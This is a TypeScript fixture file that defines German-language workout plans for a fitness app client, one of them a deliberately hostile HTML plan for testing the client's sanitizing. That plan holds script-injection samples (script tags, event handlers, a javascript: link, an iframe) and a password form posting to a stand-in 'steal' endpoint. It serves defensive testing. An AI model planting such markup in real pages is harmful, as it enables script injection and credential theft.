/**
 * Plans beside the programme's regular ones: a plan of week 3 that holds every kind of cell the
 * client rewrites, at an address with blanks, umlauts and parentheses, and a hostile document
 * that only the member "hostile-plan" is given, for trying the client's sanitizing by hand.
 */

/** The member key that is given the hostile plan. */
export const HOSTILE_PLAN_MEMBER = 'hostile-plan';

const TECHNIQUE = `<!DOCTYPE html>
<html lang="de">
<head><meta charset="utf-8"><title>Woche 3 – Rücken & Schultern (Zusatz)</title></head>
<body>
  <h1>Woche 3: Rücken &amp; Schultern (Zusatz)</h1>
  <div class="intro">
    <h2>Für zwischendurch</h2>
    <p>Eine kurze Zusatzeinheit. Trage dein Gewicht ein, wo ein Feld frei ist; die Kurzhanteln mit 20 kg sind vorgegeben.</p>
  </div>
  <h2 id="typ-zusatz">Rücken &amp; Schultern</h2>
  <h2 id="woche-3">Woche 3</h2>
  <table>
    <thead>
      <tr><th>Übung</th><th>Satz</th><th>Wiederholungen</th><th>Gewicht (kg)</th><th>Pause</th></tr>
    </thead>
    <tbody>
      <tr><td rowspan="2">Rudern vorgebeugt</td><td>1</td><td class="reps">12</td><td class="enterweight"></td><td class="countdown">60 Sek.</td></tr>
      <tr><td>2</td><td class='reps'>10-12</td><td class='enterweight'></td><td class='countdown'>Pause</td></tr>
      <tr><td rowspan="2">Schulterdrücken</td><td>1</td><td class=reps>8</td><td class=enterweight>20</td><td class=countdown>90 Sek.</td></tr>
      <tr><td>2</td><td class="reps">8</td><td class="enterweight">20</td><td class="countdown">Pause</td></tr>
      <tr><td>Seitstütz</td><td>1</td><td class="countdown">30 Sek.</td><td class="enterweight">Körpergewicht</td><td></td></tr>
    </tbody>
  </table>
  <div class="foodfacts">
    <h2>Nach dem Training</h2>
    <p>Trink ein großes Glas Wasser.</p>
  </div>
</body>
</html>
`;

// Everything a hostile editor could try: scripts, handlers, a javascript: link, frames, a form
// that posts elsewhere and cells that pretend to be the client's own inputs.
const HOSTILE = `<!DOCTYPE html>
<html lang="de">
<head><meta charset="utf-8"><title>Woche 2 – Prüfplan</title>
<script>window.__hostilePlanRan = 'head';</script></head>
<body onload="window.__hostilePlanRan = 'onload'">
  <h2 id="typ-pruefplan">Prüfplan</h2>
  <h2 id="woche-2">Woche 2</h2>
  <script>window.__hostilePlanRan = 'body'; alert('script');</script>
  <p>Dieser Plan enthält Schadcode, den die App nicht ausführen darf.</p>
  <img src="/does-not-exist.png" alt="" onerror="window.__hostilePlanRan = 'onerror'">
  <p><a href="javascript:window.__hostilePlanRan = 'link'">Hier tippen</a></p>
  <iframe src="https://example.org/" title="Fremde Seite"></iframe>
  <form action="https://example.org/steal" method="post"><input name="password" type="password"><button>Senden</button></form>
  <table>
    <tbody>
      <tr><td>Kniebeuge</td><td class="reps" onclick="window.__hostilePlanRan = 'cell'">12</td><td class="enterweight"></td><td class="countdown">60 Sek.</td></tr>
      <tr><td>Falle</td><td class="reps"><button data-countdown="1" onclick="window.__hostilePlanRan = 'button'">1</button></td><td><input data-reps-id="1" value="99"></td><td class="countdown">Pause</td></tr>
    </tbody>
  </table>
  <svg><script>window.__hostilePlanRan = 'svg'</script></svg>
</body>
</html>
`;

/** A plan document outside the generated programme; `audience` names the one member it is for. */
export interface SpecialPlan {
  week: number;
  name: string;
  path: string;
  html: string;
  audience?: string;
}

/** The special plans, in the order they follow the week's regular ones. */
export function specialPlans(): SpecialPlan[] {
  return [
    {
      week: 3,
      name: 'Rücken & Schultern (Zusatz)',
      path: '/plans/woche-3/Rücken und Schultern (Zusatz).html',
      html: TECHNIQUE,
    },
    {
      week: 2,
      name: 'Prüfplan',
      path: '/plans/woche-2/pruefplan.html',
      html: HOSTILE,
      audience: HOSTILE_PLAN_MEMBER,
    },
  ];
}
